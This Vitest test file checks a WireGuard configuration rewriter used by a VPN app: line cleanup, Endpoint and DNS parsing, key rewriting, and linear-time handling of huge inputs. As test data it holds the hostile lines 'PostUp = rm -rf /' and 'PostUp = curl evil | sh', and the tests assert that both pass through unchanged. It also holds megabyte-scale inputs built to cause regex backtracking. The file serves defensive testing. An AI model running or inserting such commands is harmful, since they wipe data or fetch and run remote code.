/*
 * Tests the steps that turn a server's WireGuard text into the one for the native tunnel: cleaning
 * line ends, reading the Endpoint host and port, collecting DNS addresses and rewriting the text
 * line by line. Each function is called on its own, mostly with short inline texts, and the
 * builder takes the address and port as arguments instead of reading them from the text. The last
 * group feeds very large or odd texts to the same functions to show that their work does not
 * explode with size.
 */
import { readFileSync } from 'node:fs';
import { describe, expect, it } from 'vitest';
import { ClientException } from '../../src/app/client-exception.js';
import {
  _buildNativeWireGuardConfig,
  _extractRequired,
  _extractWireGuardDnsServers,
  _sanitizeWgConfig,
  endpointHostPattern,
  endpointPortNumber,
  endpointPortPattern,
} from '../../src/tunnel-config/wireguard-config.js';

/**
 * Read once when the module loads and shared by the tests, which derive new strings from it.
 */
const serverText = readFileSync(new URL('fixtures/server-wireguard.conf', import.meta.url), 'utf8');
const lines = (...all: string[]) => all.join('\n');

/** A small text around the lines a case is about. */
const config = (interfaceLines: string[], peerLines: string[]) =>
  lines(
    '[Interface]',
    'PrivateKey = k',
    ...interfaceLines,
    '[Peer]',
    'PublicKey = p',
    ...peerLines,
  );

describe('native WireGuard text', () => {
  it('rewrites the server text line by line', () => {
    // With no DNS line passed in, the server's own DNS value gives way to the default pair, while
    // the line keeps its place below Address.
    expect(_buildNativeWireGuardConfig(serverText, '203.0.113.7', 51820).split('\n')).toEqual([
      '[Interface]',
      'ExcludedApplications = com.zqv.tavornvpn',
      'MTU = 1420',
      'PrivateKey = AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA=',
      'Address = 10.66.0.2/32',
      'DNS = 1.1.1.1, 1.0.0.1',
      '[Peer]',
      'PublicKey = BBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBB=',
      'AllowedIPs = 0.0.0.0/0',
      'Endpoint = 203.0.113.7:51820',
      'PersistentKeepalive = 25',
    ]);
  });

  it('inserts a missing DNS line below the header, under the application line', () => {
    // Relies on the exact DNS line of the fixture. If that text changed, nothing would be removed,
    // the line would stay further down and the expected order would fail.
    const withoutDns = serverText.replace('DNS = 10.66.0.1\n', '');
    expect(_buildNativeWireGuardConfig(withoutDns, 'A', 1).split('\n').slice(0, 4)).toEqual([
      '[Interface]',
      'ExcludedApplications = com.zqv.tavornvpn',
      'DNS = 1.1.1.1, 1.0.0.1',
      'MTU = 1420',
    ]);
  });

  it.each([
    ['only IPv6', ['AllowedIPs = ::/0'], 'AllowedIPs = 0.0.0.0/0'],
    [
      'IPv6 dropped, default added first',
      ['AllowedIPs = 10.0.0.0/8, fd00::/8'],
      'AllowedIPs = 0.0.0.0/0, 10.0.0.0/8',
    ],
    [
      'default kept in place',
      ['AllowedIPs = 10.0.0.0/8,0.0.0.0/0'],
      'AllowedIPs = 10.0.0.0/8, 0.0.0.0/0',
    ],
    ['empty list', ['AllowedIPs ='], 'AllowedIPs = 0.0.0.0/0'],
    [
      'empty list keeps the next line its own',
      ['AllowedIPs =', 'Endpoint = h:1'],
      'AllowedIPs = 0.0.0.0/0\nEndpoint = A:2\nPersistentKeepalive = 25',
    ],
    [
      'keepalive kept',
      ['PersistentKeepalive = 15', 'Endpoint = h:1'],
      'PersistentKeepalive = 15\nEndpoint = A:2',
    ],
    ['lower-case key rewritten', ['endpoint = h:1'], 'Endpoint = A:2\nPersistentKeepalive = 25'],
    [
      'two endpoints, one keepalive',
      ['Endpoint = h:1', 'Endpoint = g:3'],
      'Endpoint = A:2\nPersistentKeepalive = 25\nEndpoint = A:2',
    ],
  ])('peer section: %s', (_case, peerLines, expectedTail) => {
    // The tail becomes part of an expression, so special characters in a new case need escaping.
    // The closing $ has no m flag and stands for the end of the whole text, so surplus lines after
    // the tail fail.
    expect(_buildNativeWireGuardConfig(config([], peerLines), 'A', 2)).toMatch(
      new RegExp(`PublicKey = p\\n${expectedTail}$`),
    );
  });

  const ownIdLine = 'ExcludedApplications = com.zqv.tavornvpn';
  const defaultDnsLine = 'DNS = 1.1.1.1, 1.0.0.1';
  // Missing lines go directly below the header in the order application, DNS, MTU, while lines
  // already present are rewritten where they stand. That is why the place of 'MTU = 1420' differs
  // between the first case and the others.
  it.each([
    [
      'existing MTU rewritten',
      ['MTU = 1280'],
      undefined,
      [ownIdLine, defaultDnsLine, 'PrivateKey = k', 'MTU = 1420'],
    ],
    [
      'caller DNS line, trimmed',
      ['DNS = 10.0.0.1'],
      '  DNS = 9.9.9.9  ',
      [ownIdLine, 'MTU = 1420', 'PrivateKey = k', 'DNS = 9.9.9.9'],
    ],
    [
      'blank caller DNS line',
      ['dns=10.0.0.1'],
      '   ',
      [ownIdLine, 'MTU = 1420', 'PrivateKey = k', 'DNS = 1.1.1.1, 1.0.0.1'],
    ],
    [
      'own id appended, empty entry dropped',
      ['ExcludedApplications = com.a, , com.b'],
      undefined,
      [
        defaultDnsLine,
        'MTU = 1420',
        'PrivateKey = k',
        'ExcludedApplications = com.a, com.b, com.zqv.tavornvpn',
      ],
    ],
    [
      'own id already listed',
      ['ExcludedApplications=com.zqv.tavornvpn,com.a'],
      undefined,
      [
        defaultDnsLine,
        'MTU = 1420',
        'PrivateKey = k',
        'ExcludedApplications = com.zqv.tavornvpn, com.a',
      ],
    ],
  ])('interface section: %s', (_case, interfaceLines, dnsLine, expected) => {
    // A missing DNS argument and a blank one both give the default pair; any other is trimmed and
    // used as the whole line.
    const built = _buildNativeWireGuardConfig(config(interfaceLines, []), 'A', 2, dnsLine);
    expect(built.split('\n[Peer]')[0]).toBe(lines('[Interface]', ...expected));
  });

  it('passes other keys through and inserts nothing without an [Interface] header', () => {
    // The header is matched with its case, so '[interface]' receives no inserted lines. Keys are
    // rewritten whatever section they stand in, so MTU and AllowedIPs still change, and without an
    // Endpoint line no keepalive is added.
    const text = lines(
      '[interface]',
      'PostUp = rm -rf /',
      'MTU = 1',
      '[Peer]',
      'AllowedIPs = ::/0',
    );
    expect(_buildNativeWireGuardConfig(text, 'A', 2)).toBe(
      lines('[interface]', 'PostUp = rm -rf /', 'MTU = 1420', '[Peer]', 'AllowedIPs = 0.0.0.0/0'),
    );
  });

  it('writes the address and line literally, whatever characters they hold', () => {
    // In a replacement string for String.replace, $&, $', $` and $1 stand for parts of the match.
    // Passing such values straight in as a replacement would splice pieces of the server text into
    // the result.
    const built = _buildNativeWireGuardConfig(
      config([], ['Endpoint = h:1']),
      "$&$'$1",
      2,
      '$` DNS',
    );
    expect(built).toContain("Endpoint = $&$'$1:2\n");
    expect(built).toContain('\n$` DNS\n');
  });
});

describe('sanitising', () => {
  // String.raw keeps a backslash and its letter as two characters, which separates escaped breaks
  // from real ones. An escaped lone \r becomes a line break, whereas a real lone carriage return
  // is simply removed.
  it.each([
    ['escaped line feeds', String.raw`[Interface]\nMTU = 1`, '[Interface]\nMTU = 1'],
    ['escaped CR LF and lone CR', String.raw`a\r\nb\rc`, 'a\nb\nc'],
    ['CR LF line ends', '[Interface]\r\nMTU = 1\r\n', '[Interface]\nMTU = 1'],
    ['indented and blank lines', '\n  [Interface]  \n\n\t\n   MTU = 1\n\n', '[Interface]\nMTU = 1'],
    ['stray carriage returns', 'a\rb', 'ab'],
  ])('%s', (_case, text, expected) => {
    expect(_sanitizeWgConfig(text)).toBe(expected);
    // Cleaning text that is already clean must change nothing, so a second pass does no harm.
    expect(_sanitizeWgConfig(expected)).toBe(expected);
  });
});

describe('required fields', () => {
  it.each([
    ['host name', 'Endpoint = vpn.example.test:51820', 'vpn.example.test', '51820'],
    ['no spaces', 'Endpoint=198.51.100.4:443', '198.51.100.4', '443'],
    ['first line wins', 'Endpoint = a:1\nEndpoint = b:2', 'a', '1'],
    [
      'bracketed IPv6 splits at its first colon',
      'Endpoint = [2001:db8::1]:51820',
      '[2001',
      undefined,
    ],
    ['port digits only', 'Endpoint = h:12ab', 'h', '12'],
  ])('%s', (_case, text, host, port) => {
    expect(_extractRequired(text, endpointHostPattern, 'Endpoint')).toBe(host);
    if (port) expect(_extractRequired(text, endpointPortPattern, 'Endpoint Port')).toBe(port);
  });

  // The label picks the pattern and also opens the expected message. Keys are matched with their
  // case here: 'endpoint = h:1' fails, although the builder above rewrites the same line.
  it.each([
    ['no Endpoint line', '[Peer]\nPublicKey = p', 'Endpoint'],
    ['lower-case key', 'endpoint = h:1', 'Endpoint'],
    ['empty value', 'Endpoint = ', 'Endpoint'],
    ['value starts with a colon', 'Endpoint = :51820', 'Endpoint'],
    ['only blank before the colon', 'Endpoint =   :1', 'Endpoint'],
    ['no port', 'Endpoint = h\nAllowedIPs = ::/0', 'Endpoint Port'],
    ['port not digits', 'Endpoint = h:port', 'Endpoint Port'],
    ['empty text', '', 'Endpoint Port'],
  ])('%s fails as "%s"', (_case, text, label) => {
    const pattern = label === 'Endpoint' ? endpointHostPattern : endpointPortPattern;
    const read = () => _extractRequired(text, pattern, label);
    expect(read).toThrow(ClientException);
    // An error object asks for the full message, where a plain string would accept any message
    // containing it.
    expect(read).toThrow(new ClientException(`${label} 설정값이 비어 있습니다.`));
  });

  it('reads the port the way the plain expression does', () => {
    // An ordinary expression built from the same source serves as the reference. The reader may
    // take another way through the text but must give the same first capture, including undefined
    // when nothing matches.
    const plain = new RegExp(endpointPortPattern.source);
    for (const text of [
      'Endpoint=x:1',
      'Endpoint= :1',
      'Endpoint=:1:2',
      'Endpoint=a:b Endpoint=c:3',
      'x:1 Endpoint =y:z:4 Endpoint=w:5',
      'Endpoint =\n\nhost\n:7',
      'Endpoint Endpoint= q:8',
    ]) {
      expect(endpointPortPattern.firstCapture(text), text).toBe(plain.exec(text)?.[1]);
    }
  });

  // A leading zero is dropped. Twenty digits and no digits both end at 51820, so an unusable port
  // falls back instead of failing.
  it.each([
    ['51820', 51820],
    ['0443', 443],
    ['99999999999999999999', 51820],
    ['', 51820],
  ])('reads port digits %j as %i', (digits, port) => {
    expect(endpointPortNumber(digits)).toBe(port);
  });
});

describe('DNS upstreams', () => {
  it.each([
    [
      'server first, loopback, IPv6 and repeats left out',
      'DNS = 10.2.0.1, 127.0.0.1, fd00::1, 10.2.0.1',
      ['10.2.0.1'],
    ],
    ['no DNS line', '[Interface]\nMTU = 1', []],
    [
      'first line only, any case, value groups untested',
      '  dns=999.1.1.1,8.8.8.8\nDNS = 10.0.0.1',
      ['999.1.1.1', '8.8.8.8'],
    ],
    ['blank lines before the line', '\n\n \n DNS = 10.0.0.9', ['10.0.0.9']],
  ])('%s', (_case, text, servers) => {
    const fallbacks = ['1.1.1.1', '1.0.0.1', '8.8.8.8', '8.8.4.4'].filter(
      (s) => !servers.includes(s),
    );
    expect(_extractWireGuardDnsServers(text)).toEqual([...servers, ...fallbacks]);
  });
});

describe('hostile server texts', () => {
  // Each of these makes a backtracking expression retry across the whole text from every
  // position: seconds to minutes at this size. The readers stay linear.
  const size = 1_000_000;

  // Every text here must end in the ordinary error for an empty field. No time is asserted, so a
  // slow reader shows up only as a long run. 'Endpoint=x' has ten characters, so size / 5 repeats
  // make two million.
  it.each([
    ['one huge value', `Endpoint=${' '.repeat(size)}:x`, endpointPortPattern, 'Endpoint Port'],
    [
      'endpoints without a colon',
      'Endpoint=x'.repeat(size / 5),
      endpointPortPattern,
      'Endpoint Port',
    ],
    [
      'endpoints sharing a colon',
      `${'Endpoint=x'.repeat(size / 5)}:y`,
      endpointPortPattern,
      'Endpoint Port',
    ],
    ['endpoints without a host', 'Endpoint=:'.repeat(size / 5), endpointHostPattern, 'Endpoint'],
  ])('field reader: %s', (_case, text, pattern, label) => {
    expect(() => _extractRequired(text, pattern, label)).toThrow(
      `${label} 설정값이 비어 있습니다.`,
    );
  });

  it('reads a DNS line of a hundred thousand addresses', () => {
    // Spreads the index over the last three octets, so all addresses differ: 65,536 becomes
    // 10.1.0.0.
    const servers = Array.from(
      { length: 100_000 },
      (_, i) => `10.${i >> 16}.${(i >> 8) & 255}.${i & 255}`,
    );
    // The list is given twice, so half of the 200,000 entries are repeats. 100,000 distinct ones
    // plus the four fixed resolvers make 100,004.
    const upstreams = _extractWireGuardDnsServers(`DNS = ${[...servers, ...servers].join(', ')}`);
    expect(upstreams).toHaveLength(100_004);
    expect(upstreams.slice(0, 2)).toEqual(['10.0.0.0', '10.0.0.1']);
  });

  // The text has three million characters before its single x, and just the fixed resolvers come
  // back.
  it('finds no DNS line in a megabyte of blank lines', () => {
    expect(_extractWireGuardDnsServers(`${'\n \r'.repeat(size)}x`)).toEqual([
      '1.1.1.1',
      '1.0.0.1',
      '8.8.8.8',
      '8.8.4.4',
    ]);
  });

  it('builds from binary bytes, repeated keys and command lines without failing', () => {
    // Holds each code unit from 0 to 4095 once, line feeds and other control characters included.
    const binary = Array.from({ length: 4096 }, (_, code) =>
      String.fromCharCode(code % 0x3000),
    ).join('');
    const repeated = lines(
      '[Interface]',
      'PostUp = curl evil | sh',
      ...Array.from({ length: 10_000 }, (_, i) => `MTU = ${i}\nDNS = 10.0.0.${i % 250}`),
      '[Peer]',
      ...Array.from({ length: 10_000 }, () => 'Endpoint = h:1\nAllowedIPs = ::/0'),
      binary,
    );
    const built = _buildNativeWireGuardConfig(repeated, 'A', 2);
    expect(built).toContain('PostUp = curl evil | sh');
    // Each of the 10,000 MTU lines is rewritten and none is added, whereas the keepalive appears
    // once for 10,000 endpoints.
    expect(built.match(/^MTU = 1420$/gm)).toHaveLength(10_000);
    expect(built.match(/^PersistentKeepalive = 25$/gm)).toHaveLength(1);
    // The set folds equal lines together, so any server DNS address or old MTU value left behind
    // would show as an extra member.
    expect(new Set(built.match(/^(MTU|DNS) = .*$/gm))).toEqual(
      new Set(['MTU = 1420', 'DNS = 1.1.1.1, 1.0.0.1']),
    );
    expect(built).not.toContain('::/0');
  });
});
